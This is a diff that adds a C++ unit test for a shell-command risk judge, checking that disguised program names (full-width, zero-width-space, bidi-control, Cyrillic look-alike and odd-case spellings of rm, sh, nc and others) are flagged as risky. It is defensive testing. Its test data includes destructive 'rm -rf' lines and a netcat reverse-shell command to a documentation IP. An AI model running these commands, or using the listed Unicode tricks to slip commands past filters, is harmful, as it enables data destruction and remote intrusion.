@@ -113,6 +113,50 @@ TEST(CommandRisk, JudgesAndReducesToKinds) {
   }
 }
 
+// A program word that cannot be a program's name as written: the judge cannot tell what it
+// runs, also where a launcher starts it. A word of another script among the arguments, or a
+// name the judge does not know in any case of its letters, stays as it is.
+TEST(CommandRisk, ProgramWordsThatAreNoNameAsWritten) {
+  using R = RiskReason;
+  struct NameCase {
+    const char* line;
+    std::optional<R> reason;
+    Kinds kinds;
+  };
+  const std::vector<NameCase> cases = {
+      {"ｒｍ -rf /tmp/x", R::Changes, std::nullopt},      // full-width rm
+      {"r\u200bm -rf /tmp/x", R::Changes, std::nullopt},  // a zero-width space within
+      {"\u202erm -rf /tmp/x", R::Changes, std::nullopt},  // a bidi control before
+      {"ѕh -c id", R::Changes, std::nullopt},             // a Cyrillic letter for s
+      {"ls\xff", R::Changes, std::nullopt},               // no UTF-8 at all
+      {"nohup ｓｈ -c id", R::Changes, std::nullopt},
+      {"find . -name '*.tmp' | xargs r\u200bm", R::Changes, std::nullopt},
+      {"env A=1 nice -n 5 /usr/bin/ѕh x.sh", R::Changes, std::nullopt},
+      {"RM -rf /tmp/x", R::Changes, std::nullopt},
+      {"Sudo ls", R::Changes, std::nullopt},
+      {"Bash -c id", R::Changes, std::nullopt},
+      {"NOHUP bash -c id", R::Changes, std::nullopt},
+      {"/usr/bin/PYTHON3 -c 1", R::Changes, std::nullopt},
+      {"GTIMEOUT 5 sh -c id", R::Changes, std::nullopt},
+      {"Nc -e /bin/sh 203.0.113.5 9", R::Changes, std::nullopt},
+      {"GIT status", R::Changes, std::nullopt},
+      {"timeout 5 Curl -s example", R::Changes, std::nullopt},
+      // Arguments of any script, and names the judge has no rules for, keep their verdict.
+      {"echo こんにちは", std::nullopt, k({"echo"})},
+      {"grep 日本 file", std::nullopt, k({"grep"})},
+      {"env LANG=日本 ls", std::nullopt, k({"ls"})},
+      {"MyTool --help", std::nullopt, k({"MyTool"})},
+      {"./Build.sh", std::nullopt, k({"./Build.sh"})},
+      // A program installed under capitals is known as it stands.
+      {"Xvnc :1", R::RemoteAccess, k({"Xvnc"})},
+  };
+  for (const auto& c : cases) {
+    const auto judged = judge_command_line(c.line);
+    EXPECT_EQ(judged.risk, c.reason) << c.line;
+    EXPECT_EQ(judged.kinds, c.kinds) << c.line;
+  }
+}
+
 // Reading or sending secrets and letting another machine in are risky for reasons of their
 // own, which the warning names; their look-alikes stay safe.
 TEST(CommandRisk, SecretsAndRemoteAccessAndWhy) {
